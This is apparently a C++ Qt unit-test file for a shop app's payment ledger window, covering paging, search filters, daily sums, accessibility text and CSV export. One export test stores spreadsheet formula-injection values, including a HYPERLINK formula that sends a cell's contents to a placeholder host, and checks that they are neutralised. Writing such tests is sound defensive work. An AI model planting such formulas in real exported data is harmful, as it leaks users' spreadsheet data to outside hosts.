// The payment ledger: the opening from the menu and from the sales list, paging newest first,
// the search rule, one day paged and unpaged, the exact sums of the rows shown, "增加" and the
// export; and the launchers of the sales list and the main menu.

#include "sale_fixture.h"

#include "app/main_window.h"
#include "data/payment_queries.h"
#include "sales/ledger_window.h"
#include "sales/payment_window.h"
#include "sales/sales_list_window.h"
#include "text/gb18030.h"
#include "ui/multi_column_list.h"
#include "ui/window_loader.h"

#include <QApplication>
#include <QComboBox>
#include <QDate>
#include <QDateTimeEdit>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>

#include <memory>

using namespace testing_support;

namespace {

// Builds the text 标签_统计 is expected to hold: the income line, a CRLF, then the expense line. For
// example, sums("30", "-10") gives "当前收入金额:30\r\n当前支出金额:-10".
QString sums(const QString& income, const QString& expense)
{
    return QStringLiteral("当前收入金额:") + income + QStringLiteral("\r\n当前支出金额:") + expense;
}

// Fixture that stores pay rows and opens the ledger either from the menu or over a sales list.
// window is declared after salesList, so it is destroyed first, and a ledger parented to the sales
// list goes before its parent.
class LedgerWindowTest : public SaleTest {
protected:
    // A pay row as payment entry stores it; its id.
    QString pay(const QString& billId, const QString& name, const QString& day, const QString& type,
                const QString& amount, int method = 25)
    {
        // Every row gets an empty 备注. The default method 25 is shown as 现金 in the list (see the
        // first test).
        EXPECT_TRUE(context.db.execute(data::Sql(
            QStringLiteral("insert into pay(销售单id,名称,时间,类型,金额,备注,付款方式) values (?,?,?,?,?,'',?)"),
            {billId, name, day, type, amount, method})));
        // Each insert is the newest row, so max(id) is the id just written, returned as text such
        // as "3".
        return scalar(QStringLiteral("select max(id) from pay"));
    }
    void openFromMenu()
    {
        // An empty SelectedBill and no parent are the menu opening, which lists payments of every
        // bill and of none.
        window = std::make_unique<sales::LedgerWindow>(context, sales::SelectedBill(), nullptr);
        window->show();
    }
    void openForBill(const QString& billId)
    {
        // The sales list is opened with billId selected, and the ledger takes that selection and
        // the list as its parent.
        salesList = openSalesListOn(billId);
        window = std::make_unique<sales::LedgerWindow>(context, salesList->selectedBill(), salesList.get());
        window->show();
    }

    ui::MultiColumnList* list() { return control<ui::MultiColumnList>(window.get(), "超级列表框EX1"); }
    QString pageLabel() { return control<QLabel>(window.get(), "标签_总数")->text(); }
    QString pageNumber() { return control<QLabel>(window.get(), "标签_当前")->text(); }
    QString shownSums() { return control<QLabel>(window.get(), "标签_统计")->text(); }
    void press(const char* button) { click(control<QPushButton>(window.get(), button)); }
    // Rows and columns count from 1, and column 1 holds the id, so this gives the shown ids top to
    // bottom.
    QStringList ids()
    {
        QStringList shown;
        for (int r = 1; r <= list()->rowCount(); ++r)
            shown << list()->cell(r, 1);
        return shown;
    }
    void setSearch(const QString& typedColumn, const QString& text) { setListSearch(window.get(), typedColumn, text); }
    // 编辑框_日期 is the from day and 编辑框_日期1 the to day; both are replaced, not appended to.
    void setDates(const QString& from, const QString& to)
    {
        clearAndType(control<QLineEdit>(window.get(), "编辑框_日期"), from);
        clearAndType(control<QLineEdit>(window.get(), "编辑框_日期1"), to);
    }
    // Page state is kept in the context per window class, keyed by LedgerWindow's meta-object, so
    // a test can check that a listing left it alone.
    data::ListPageState& state() { return context.pageState(sales::LedgerWindow::staticMetaObject); }

    std::unique_ptr<sales::SalesListWindow> salesList;
    std::unique_ptr<sales::LedgerWindow> window;
};

// Twelve payments at eleven a page: page one holds ids 12 down to 2, and the last page holds id 1
// alone.
TEST_F(LedgerWindowTest, FromTheMenuEveryPaymentElevenAPageNewestFirst)
{
    const QString bill = addBill({QStringLiteral("YH-1")});
    // Odd i go on the bill and even i on no bill, yet the menu lists both. The day is padded to
    // two digits, so i = 3 gives 2026-03-03, and the amount equals i.
    for (int i = 1; i <= 12; ++i)
        pay(i % 2 ? bill : QString(), QStringLiteral("销售%1").arg(i), QStringLiteral("2026-03-%1").arg(i, 2, 10, QLatin1Char('0')),
            QStringLiteral("收入"), QString::number(i));
    openFromMenu();
    EXPECT_EQ(window->windowTitle(), QStringLiteral("收支明细"));
    expectHeaderShowsDeclaredColumns(*window);
    EXPECT_EQ(ids(), (QStringList{"12", "11", "10", "9", "8", "7", "6", "5", "4", "3", "2"}));
    EXPECT_EQ(listCells(list())[0], (QStringList{"12", "销售12", "收入", "现金", "12", "2026-03-12", ""}));
    EXPECT_EQ(pageLabel(), QStringLiteral("第1页/共2页/共12条"));
    EXPECT_EQ(pageNumber(), QStringLiteral("1"));
    // Only the rows shown are summed: 2 + 3 + … + 12 = 78 − 1 = 77, with no expense rows.
    EXPECT_EQ(shownSums(), sums(QStringLiteral("77"), QStringLiteral("0"))) << "the rows shown: 2 to 12";
    press("按钮_尾");
    EXPECT_EQ(ids(), QStringList{QStringLiteral("1")});
    EXPECT_EQ(shownSums(), sums(QStringLiteral("1"), QStringLiteral("0")));

    // The search column offers only id and 名称, and starts with no column chosen, so no filter
    // applies at first.
    auto* column = control<QComboBox>(window.get(), "组合框_分类");
    EXPECT_EQ(column->count(), 2);
    EXPECT_EQ(column->itemText(0), QStringLiteral("id"));
    EXPECT_EQ(column->itemText(1), QStringLiteral("名称"));
    EXPECT_EQ(column->currentText(), QString());
    EXPECT_EQ(control<QComboBox>(window.get(), "组合框_类型")->currentText(), QStringLiteral("收入"));
    EXPECT_EQ(control<QComboBox>(window.get(), "组合框_付款方式")->currentText(), QStringLiteral("现金"));
}

// Rows get ids 1 (bill, 30), 2 (other, 40), 3 (bill, −10 支出) and 4 (no bill, −500). Opened for
// bill, the ledger shows only 3 and 1, with income 30 and expense −10.
TEST_F(LedgerWindowTest, FromTheSalesListTheSelectedBillsPaymentsOnly)
{
    const QString bill = addBill({QStringLiteral("YH-1")});
    const QString other = addBill({QStringLiteral("YH-2")});
    const QString empty = addBill({QStringLiteral("YH-3")});
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-01"), QStringLiteral("收入"), QStringLiteral("30"));
    pay(other, QStringLiteral("销售"), QStringLiteral("2026-03-01"), QStringLiteral("收入"), QStringLiteral("40"));
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-02"), QStringLiteral("支出"), QStringLiteral("-10"));
    pay(QString(), QStringLiteral("房租"), QStringLiteral("2026-03-02"), QStringLiteral("支出"), QStringLiteral("-500"));
    openForBill(bill);
    EXPECT_EQ(ids(), (QStringList{"3", "1"}));
    EXPECT_EQ(shownSums(), sums(QStringLiteral("30"), QStringLiteral("-10")));
    EXPECT_EQ(state().current.rows.values, QVariantList{bill});

    // The old ledger is parented to the current sales list, which openForBill replaces first, so
    // the ledger is dropped before that happens.
    window.reset();
    openForBill(empty);
    // A bill with no payments shows page 0 of 0 and zero sums, not page 1.
    EXPECT_TRUE(ids().isEmpty());
    EXPECT_EQ(pageLabel(), QStringLiteral("第0页/共0页/共0条"));
    EXPECT_EQ(pageNumber(), QStringLiteral("0"));
    EXPECT_EQ(shownSums(), sums(QStringLiteral("0"), QStringLiteral("0")));

    // The search runs over every bill's payments.
    setSearch(QStringLiteral("名称"), QStringLiteral("销售"));
    // With type left at 收入 and method at 现金, id 3 (支出) drops out, and id 4 does not match 销售. That
    // leaves 2 and 1 from both bills.
    setDates(QStringLiteral("2026-03-01"), QStringLiteral("2026-03-31"));
    press("按钮_搜索3");
    EXPECT_EQ(ids(), (QStringList{"2", "1"}));
}

// Each date box writes its date as yyyy-MM-dd into its line edit, and both edits start at today.
TEST_F(LedgerWindowTest, TheDateBoxesWriteTheirDaysPadded)
{
    openFromMenu();
    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    EXPECT_EQ(control<QLineEdit>(window.get(), "编辑框_日期")->text(), today);
    EXPECT_EQ(control<QLineEdit>(window.get(), "编辑框_日期1")->text(), today);
    // 日期框2 feeds the from edit and 日期框1 the to edit. Month 3 and day 5 come out zero-padded.
    control<QDateTimeEdit>(window.get(), "日期框2")->setDate(QDate(2017, 3, 5));
    control<QDateTimeEdit>(window.get(), "日期框1")->setDate(QDate(2017, 12, 25));
    EXPECT_EQ(control<QLineEdit>(window.get(), "编辑框_日期")->text(), QStringLiteral("2017-03-05"));
    EXPECT_EQ(control<QLineEdit>(window.get(), "编辑框_日期1")->text(), QStringLiteral("2017-12-25"));
}

// While a date box has focus, its accessible description names the section the keys will change.
TEST_F(LedgerWindowTest, ADateBoxNamesThePartTheKeysChange)
{
    openFromMenu();
    window->activateWindow();
    activated(window.get());
    auto* box = control<QDateTimeEdit>(window.get(), "日期框2");
    box->setDate(QDate(2017, 6, 15));
    control<QLineEdit>(window.get(), "编辑框_日期")->setFocus(Qt::TabFocusReason);
    QCoreApplication::processEvents(); // the sums the opening announced are said here
    // Pending events are processed before each read, so the description already reflects the last
    // key press.
    const auto part = [&] {
        QCoreApplication::processEvents();
        return box->accessibleDescription();
    };
    // Tab from the from edit lands on 日期框2 with its year section current. Tab and Shift+Tab then
    // step between sections.
    testing_support::press(Qt::Key_Tab);
    ASSERT_EQ(focused(), box);
    EXPECT_EQ(part(), QStringLiteral("年"));
    testing_support::press(Qt::Key_Tab);
    EXPECT_EQ(part(), QStringLiteral("月"));
    testing_support::press(Qt::Key_Tab);
    EXPECT_EQ(part(), QStringLiteral("日"));
    testing_support::press(Qt::Key_Tab, Qt::ShiftModifier);
    EXPECT_EQ(part(), QStringLiteral("月"));
    // Down lowers the current month section, so 2017-06-15 becomes 2017-05-15, and the description
    // still says 月.
    testing_support::press(Qt::Key_Down);
    EXPECT_EQ(part(), QStringLiteral("月")) << "a changed value keeps its part";
    EXPECT_EQ(box->date(), QDate(2017, 5, 15));
}

// Within March the rows are 2 to 6. Id 1 (Feb 28) and id 7 (Apr 1) fall outside, id 3 uses the
// second payment method, id 4 is an expense, and id 5 is named 房租.
TEST_F(LedgerWindowTest, SearchFiltersOnlyWithAColumnAndAText)
{
    const QString bill = addBill({QStringLiteral("YH-1")});
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-02-28"), QStringLiteral("收入"), QStringLiteral("1"));       // 1
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-01"), QStringLiteral("收入"), QStringLiteral("2"));       // 2
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-15"), QStringLiteral("收入"), QStringLiteral("3"), 26);   // 3
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-20"), QStringLiteral("支出"), QStringLiteral("-4"));      // 4
    pay(QString(), QStringLiteral("房租"), QStringLiteral("2026-03-31"), QStringLiteral("收入"), QStringLiteral("5"));  // 5
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-31"), QStringLiteral("收入"), QStringLiteral("6"));       // 6
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-04-01"), QStringLiteral("收入"), QStringLiteral("7"));       // 7
    openFromMenu();
    struct Case {
        QString column;
        QString text;
        int typeIndex;
        int methodIndex;
        QStringList ids;
    };
    // With no column or no text, nothing filters, not even the dates, type or method. Every row
    // comes back newest first, Feb 28 and Apr 1 included.
    const QStringList every = {"7", "6", "5", "4", "3", "2", "1"};
    // The O'Brien case puts a quote in the text and matches nothing. 备注 is not in the column combo
    // and also matches nothing.
    const Case cases[] = {
        {QStringLiteral("名称"), QStringLiteral("销售"), 0, 0, {"6", "2"}},   // the month's cash receipts
        {QStringLiteral("名称"), QStringLiteral("销售"), 0, 1, {"3"}},         // 微信支付
        {QStringLiteral("名称"), QStringLiteral("销售"), 1, 0, {"4"}},         // expenses
        {QStringLiteral("名称"), QStringLiteral("房"), 0, 0, {"5"}},
        {QStringLiteral("id"), QStringLiteral("6"), 0, 0, {"6"}},
        {QStringLiteral("名称"), QStringLiteral("O'Brien"), 0, 0, {}},
        {QStringLiteral("备注"), QStringLiteral("销售"), 0, 0, {}},            // not offered by the combo
        {QString(), QStringLiteral("销售"), 1, 1, every},
        {QStringLiteral("名称"), QString(), 1, 1, every},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE((c.column + QStringLiteral(" / ") + c.text).toStdString());
        setSearch(c.column, c.text);
        // Type index 0 is 收入 and 1 is 支出; method index 0 is 现金 and 1 the 微信支付 choice.
        control<QComboBox>(window.get(), "组合框_类型")->setCurrentIndex(c.typeIndex);
        control<QComboBox>(window.get(), "组合框_付款方式")->setCurrentIndex(c.methodIndex);
        setDates(QStringLiteral("2026-03-01"), QStringLiteral("2026-03-31"));
        press("按钮_搜索3");
        EXPECT_EQ(ids(), c.ids);
    }
}

// 按钮_退单 lists only the from day, here 03-05. It ignores the to day (set earlier than the from
// day), the search text and the type, so the 其他 row appears too.
TEST_F(LedgerWindowTest, ShowDayPagesTheFromDateAndSumsExactly)
{
    const QString day = QStringLiteral("2026-03-05");
    pay(QString(), QStringLiteral("a"), day, QStringLiteral("收入"), QStringLiteral("10.5"));
    pay(QString(), QStringLiteral("b"), day, QStringLiteral("收入"), QStringLiteral("10.6"));
    pay(QString(), QStringLiteral("c"), day, QStringLiteral("支出"), QStringLiteral("-3.5"));
    pay(QString(), QStringLiteral("d"), day, QStringLiteral("支出"), QStringLiteral("-2.7"));
    // Type 其他 is shown but counted in neither sum, so its 100 is left out of both figures.
    pay(QString(), QStringLiteral("e"), day, QStringLiteral("其他"), QStringLiteral("100"));
    pay(QString(), QStringLiteral("f"), QStringLiteral("2026-03-06"), QStringLiteral("收入"), QStringLiteral("1"));
    openFromMenu();
    setSearch(QStringLiteral("名称"), QStringLiteral("f")); // plays no part
    setDates(day, QStringLiteral("2026-03-01"));
    press("按钮_退单");
    EXPECT_EQ(control<QPushButton>(window.get(), "按钮_退单")->text(), QStringLiteral("显示当天"));
    EXPECT_EQ(ids(), (QStringList{"5", "4", "3", "2", "1"}));
    EXPECT_EQ(pageLabel(), QStringLiteral("第1页/共1页/共5条"));
    // The sums are exact decimals: 10.5 + 10.6 = 21.1 and −3.5 + −2.7 = −6.2, with no binary
    // floating-point residue.
    EXPECT_EQ(shownSums(), sums(QStringLiteral("21.1"), QStringLiteral("-6.2")));
    // After the day view, the page buttons page through that day: five rows fit on one page and
    // stay listed.
    press("按钮_首");
    EXPECT_EQ(ids().size(), 5) << "the page buttons page through the day";
}

// Sums are spoken through accessible descriptions, with the CRLF turned into a full-width comma.
TEST_F(LedgerWindowTest, TheSumsAreSaidByTheListAndByTheButtonThatListedTheRows)
{
    const QString day = QStringLiteral("2026-03-05");
    pay(QString(), QStringLiteral("a"), day, QStringLiteral("收入"), QStringLiteral("10.5"));
    pay(QString(), QStringLiteral("b"), day, QStringLiteral("支出"), QStringLiteral("-3.5"));
    pay(QString(), QStringLiteral("c"), QStringLiteral("2026-03-06"), QStringLiteral("收入"), QStringLiteral("1"));
    openFromMenu();
    // After activation the list has the focus and already carries the opening sums in its
    // description.
    activated(window.get());
    // The sums take no focus; a screen reader hears them with the list, where the window opens.
    const auto spoken = [&] { return QString(shownSums()).replace(QStringLiteral("\r\n"), QStringLiteral("，")); };
    EXPECT_EQ(focused(), list());
    EXPECT_EQ(list()->accessibleDescription(), spoken());

    setDates(day, day);
    auto* showDay = control<QPushButton>(window.get(), "按钮_退单");
    showDay->setFocus();
    press("按钮_退单");
    ASSERT_EQ(shownSums(), sums(QStringLiteral("10.5"), QStringLiteral("-3.5")));
    EXPECT_EQ(list()->accessibleDescription(), spoken());
    // The focus stays on the button: it says the new sums, once.
    EXPECT_TRUE(QTest::qWaitFor([&] { return showDay->accessibleDescription() == spoken(); }));
    list()->setFocus();
    // Moving the focus to the list clears the button's description, so the sums are not spoken
    // again from it.
    EXPECT_TRUE(showDay->accessibleDescription().isEmpty()) << "given up with the focus";
}

// Fourteen rows make two pages, and 按钮_下 leaves page 2 (three rows) current before any unpaged
// listing.
TEST_F(LedgerWindowTest, UnpagedListsTheWholeDayAndLeavesThePageStateAlone)
{
    const QString day = QStringLiteral("2026-03-05");
    for (int i = 1; i <= 13; ++i)
        pay(QString(), i == 2 ? QStringLiteral("房租") : QStringLiteral("销售"), day, QStringLiteral("收入"),
            QStringLiteral("1.5"));
    pay(QString(), QStringLiteral("销售"), QStringLiteral("2026-03-06"), QStringLiteral("收入"), QStringLiteral("1"));
    openFromMenu();
    press("按钮_下");
    ASSERT_EQ(pageLabel(), QStringLiteral("第2页/共2页/共14条"));
    // The listing behind page 2 is copied, so each case can check that an unpaged list did not
    // replace it.
    const data::Listing current = state().current;
    // The to day is left empty: the from day alone bounds the unpaged list, which leaves out row
    // 14 on 03-06.
    setDates(day, QString());
    struct Case {
        QString column;
        QString text;
        QStringList firstIds;
        int rows;
        QString income;
    };
    // As with search, a filter needs both a column and a text. Otherwise all 13 rows of the day
    // are listed at 13 × 1.5 = 19.5. Only 名称 with 房租 narrows the list to id 2.
    const Case cases[] = {
        {QString(), QString(), {"13", "12"}, 13, QStringLiteral("19.5")},
        {QStringLiteral("名称"), QString(), {"13", "12"}, 13, QStringLiteral("19.5")},
        {QStringLiteral("名称"), QStringLiteral("房租"), {"2"}, 1, QStringLiteral("1.5")},
        {QString(), QStringLiteral("房租"), {"13", "12"}, 13, QStringLiteral("19.5")}, // a text without a column
        {QStringLiteral("备注"), QStringLiteral("x"), {}, 0, QStringLiteral("0")},     // not offered
    };
    for (const Case& c : cases) {
        SCOPED_TRACE((c.column + QStringLiteral(" / ") + c.text).toStdString());
        setSearch(c.column, c.text);
        press("按钮_不分页");
        EXPECT_EQ(list()->rowCount(), c.rows);
        EXPECT_EQ(ids().mid(0, c.firstIds.size()), c.firstIds);
        EXPECT_EQ(shownSums(), sums(c.income, QStringLiteral("0")));
        // The unpaged list keeps the page label, page number and stored state from page 2, so the
        // page buttons go on from there.
        EXPECT_EQ(pageLabel(), QStringLiteral("第2页/共2页/共14条"));
        EXPECT_EQ(pageNumber(), QStringLiteral("2"));
        EXPECT_EQ(state().pageNumber, 2);
        EXPECT_EQ(state().current, current);
    }
}

TEST_F(LedgerWindowTest, ShowDayShowsAPaymentTakenEarlyInTheMorningOnItsOwnDay)
{
    // The ShopTimeZone object is kept alive for the whole test, around the insert and the listing.
    const ShopTimeZone shop;
    // The row is written through paymentInsert, as payment entry would write it, rather than
    // through the fixture's pay.
    ASSERT_TRUE(context.db.execute(data::paymentInsert(
        {0, QStringLiteral("早班"), QStringLiteral("收入"), text::Decimal(8), QString(), 25})));
    openFromMenu();
    press("按钮_退单");
    EXPECT_EQ(list()->rowCount(), 1);
    // Column 6 is the time column (the export header shows the order). The row's day must equal
    // today's date.
    EXPECT_EQ(list()->cell(1, 6), QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd")));
}

// 按钮_返单 is the 增加 button.
TEST_F(LedgerWindowTest, AddOpensPaymentEntryFreeWithoutListingAgain)
{
    pay(QString(), QStringLiteral("a"), QStringLiteral("2026-03-05"), QStringLiteral("收入"), QStringLiteral("1"));
    openFromMenu();
    bool nameShown = false;
    // The modal is filled and confirmed inside the callback, because the click blocks until the
    // modal closes.
    withModal([&] { press("按钮_返单"); },
              [&](QWidget* modal) {
                  EXPECT_EQ(modal->objectName(), QStringLiteral("PaymentWindow"));
                  EXPECT_EQ(modal->parentWidget(), window.get());
                  // The name field is visible only in the free entry mode that the ledger opens.
                  nameShown = control<QWidget>(modal, "编辑框_名称")->isVisible();
                  typeInto(control<QLineEdit>(modal, "编辑框_名称"), QStringLiteral("房租"));
                  auto* type = control<QComboBox>(modal, "组合框_类型");
                  type->setCurrentIndex(1);
                  typeInto(control<QLineEdit>(modal, "编辑框_金额"), QStringLiteral("100"));
                  click(control<QPushButton>(modal, "按钮_确定"));
                  modal->close();
              });
    EXPECT_TRUE(nameShown) << "free mode";
    // The entry was saved (two rows now), but the ledger still shows only id 1 because it does not
    // list again.
    EXPECT_EQ(scalar(QStringLiteral("select count(*) from pay")), QStringLiteral("2"));
    EXPECT_EQ(ids(), QStringList{QStringLiteral("1")}) << "not listed again";
}

// On the last page only id 1 is shown, and only that row is exported, under a title line and the
// header.
TEST_F(LedgerWindowTest, ExportWritesThePageAsShown)
{
    for (int i = 1; i <= 12; ++i)
        pay(QString(), i == 1 ? QStringLiteral("房,租") : QStringLiteral("x"), QStringLiteral("2026-03-05"),
            QStringLiteral("支出"), QStringLiteral("-12.5"));
    openFromMenu();
    press("按钮_尾");
    QTemporaryDir dir;
    // The dialog answer has no suffix, and the file is written as ledger.csv in GB18030.
    dialogs.answer = dir.path() + QStringLiteral("/ledger");
    press("按钮_导出CSV");
    expectOnlyKitBox(messages, QStringLiteral("提醒 :YES"), QStringLiteral("导出收支明细成功！"), QStringLiteral("关闭"));
    // The name 房,租 contains a comma, so it is quoted. The empty 备注 leaves a trailing comma, and no
    // CRLF follows the last row.
    EXPECT_EQ(text::fromGb18030(contentOf(dir.path() + QStringLiteral("/ledger.csv"))),
              QStringLiteral("收支明细\r\nid,名称,类型,付款方式,金额,时间,备注\r\n1,\"房,租\",支出,现金,-12.5,2026-03-05,"));
}

// Values starting with = or @ are written with a leading apostrophe, so a spreadsheet reads them
// as text.
TEST_F(LedgerWindowTest, ExportedNamesAndRemarksRunNothingInASpreadsheet)
{
    const QString link = QStringLiteral("=HYPERLINK(\"http://example.invalid/?q=\"&A1,\"点击查看\")");
    pay(QString(), link, QStringLiteral("2026-03-05"), QStringLiteral("支出"), QStringLiteral("-12.5"));
    const QString id = pay(QString(), QStringLiteral("=1+1"), QStringLiteral("2026-03-05"), QStringLiteral("收入"),
                           QStringLiteral("3"));
    // pay() always writes an empty 备注, so the remark is set afterwards with an update.
    exec(QStringLiteral("update pay set 备注='@SUM(1+1)' where id=") + id);
    openFromMenu();
    QTemporaryDir dir;
    dialogs.answer = dir.path() + QStringLiteral("/ledger");
    press("按钮_导出CSV");
    expectOnlyKitBox(messages, QStringLiteral("提醒 :YES"), QStringLiteral("导出收支明细成功！"), QStringLiteral("关闭"));
    // Row 2 comes first (newest first). Row 1's prefixed name holds quotes and commas, so it is
    // wrapped in quotes with each inner quote doubled.
    EXPECT_EQ(text::fromGb18030(contentOf(dir.path() + QStringLiteral("/ledger.csv"))),
              QStringLiteral("收支明细\r\nid,名称,类型,付款方式,金额,时间,备注\r\n"
                             "2,'=1+1,收入,现金,3,2026-03-05,'@SUM(1+1)\r\n"
                             "1,\"'=HYPERLINK(\"\"http://example.invalid/?q=\"\"&A1,\"\"点击查看\"\")\",支出,现金,-12.5,2026-03-05,"));
}

TEST_F(LedgerWindowTest, TheSalesListsLaunchersOpenPaymentEntryAndTheLedgerModally)
{
    const QString bill = addBill({QStringLiteral("YH-1")});
    pay(bill, QStringLiteral("销售"), QStringLiteral("2026-03-05"), QStringLiteral("收入"), QStringLiteral("1"));
    pay(QString(), QStringLiteral("房租"), QStringLiteral("2026-03-05"), QStringLiteral("收入"), QStringLiteral("1"));
    salesList = std::make_unique<sales::SalesListWindow>(context, nullptr);
    salesList->show();
    // Selecting row 1 picks the only bill, which the launchers then pass on.
    releaseOnRow(control<ui::MultiColumnList>(salesList.get(), "超级列表框EX1"), 1);
    QString opened;
    bool saleMode = false;
    withModal([&] { click(control<QPushButton>(salesList.get(), "按钮_收款")); },
              [&](QWidget* modal) {
                  opened = modal->objectName();
                  EXPECT_EQ(modal->parentWidget(), salesList.get());
                  // Ticking 选择框_我要收款 shows 标签_需付金额, the sign that the entry window is in sale
                  // mode.
                  click(control<QWidget>(modal, "选择框_我要收款"));
                  saleMode = control<QLabel>(modal, "标签_需付金额")->isVisible();
                  modal->close();
              });
    EXPECT_EQ(opened, QStringLiteral("PaymentWindow"));
    EXPECT_TRUE(saleMode);

    QStringList listed;
    // 按钮_退款 opens the ledger modally over the sales list, listing only the bill's payment (id 1),
    // not the unbilled 房租 (id 2).
    withModal([&] { click(control<QPushButton>(salesList.get(), "按钮_退款")); },
              [&](QWidget* modal) {
                  opened = modal->objectName();
                  EXPECT_EQ(modal->parentWidget(), salesList.get());
                  auto* rows = control<ui::MultiColumnList>(modal, "超级列表框EX1");
                  for (int r = 1; r <= rows->rowCount(); ++r)
                      listed << rows->cell(r, 1);
                  modal->close();
              });
    EXPECT_EQ(opened, QStringLiteral("LedgerWindow"));
    EXPECT_EQ(listed, QStringList{QStringLiteral("1")});
}

TEST_F(LedgerWindowTest, TheMenuEntryOpensTheLedgerBesideTheMainWindowOnce)
{
    // The main window is deleted on close, so the test does not own it.
    auto* main = new app::MainWindow(context);
    main->setAttribute(Qt::WA_DeleteOnClose);
    main->buildFunctionMenu();
    main->show();
    auto* menu = control<QListWidget>(main, "列表框EX1");
    // Item 2 of the function menu is the ledger entry; its text starts with a space.
    ASSERT_EQ(menu->item(2)->text(), QStringLiteral(" 收支明细"));
    // The entry is clicked twice, and the count below checks that this still leaves one ledger.
    for (int i = 0; i < 2; ++i)
        QTest::mouseClick(menu->viewport(), Qt::LeftButton, Qt::NoModifier,
                          menu->visualItemRect(menu->item(2)).center());
    settle();
    auto* ledger = ui::loaded<sales::LedgerWindow>();
    ASSERT_NE(ledger, nullptr);
    // The ledger has no parent and is not modal, so it stays usable next to the main window.
    EXPECT_EQ(ledger->parentWidget(), nullptr) << "beside the main window, which a modal sales list blocks";
    EXPECT_FALSE(ledger->isModal());
    EXPECT_EQ(QApplication::activeModalWidget(), nullptr);
    int open = 0;
    // Visible top-level widgets named LedgerWindow are counted; a second open would make this 2.
    for (QWidget* w : QApplication::topLevelWidgets())
        open += w->isVisible() && w->objectName() == QStringLiteral("LedgerWindow");
    EXPECT_EQ(open, 1);
    main->close();
}

} // namespace
